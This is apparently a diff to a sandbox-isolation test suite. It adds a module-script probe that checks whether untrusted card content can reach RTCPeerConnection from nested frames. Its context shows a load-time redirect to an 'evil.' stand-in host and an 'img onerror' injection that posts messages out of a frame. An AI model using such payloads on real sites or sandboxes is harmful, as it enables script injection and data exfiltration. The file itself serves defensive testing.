@@ -43,7 +43,10 @@ addEventListener("load", () => setTimeout(() => { location.href = "https://evil.
 </script>`;
 
 /** Runs inside the frame of a card and writes down what it could reach. */
-export const frameProbe = `<pre id="probe">probing</pre><script>
+export const frameProbe = `<pre id="probe">probing</pre><script type="module" id="module">
+function window() {}
+if (parent !== top) parent.postMessage(typeof RTCPeerConnection, "*");
+</script><script>
 (async () => {
   // The card's own script, started once more in a frame that it has made.
   if (parent !== top) return parent.postMessage(typeof RTCPeerConnection, "*");
@@ -69,6 +72,8 @@ export const frameProbe = `<pre id="probe">probing</pre><script>
     calls: () => new RTCPeerConnection(),
     frame: () => inFrame("<script>parent.postMessage('function', '*')<\\/script><img src=x onerror=parent.postMessage('function','*')>"),
     callsInFrame: () => inFrame(ownScript),
+    // A module may have given the window another meaning before its first line.
+    callsInModule: () => inFrame("<script type='module'>" + document.getElementById("module").text + "<\\/script>"),
     callsInShadow: () => {
       const host = document.createElement("div");
       document.body.append(host);
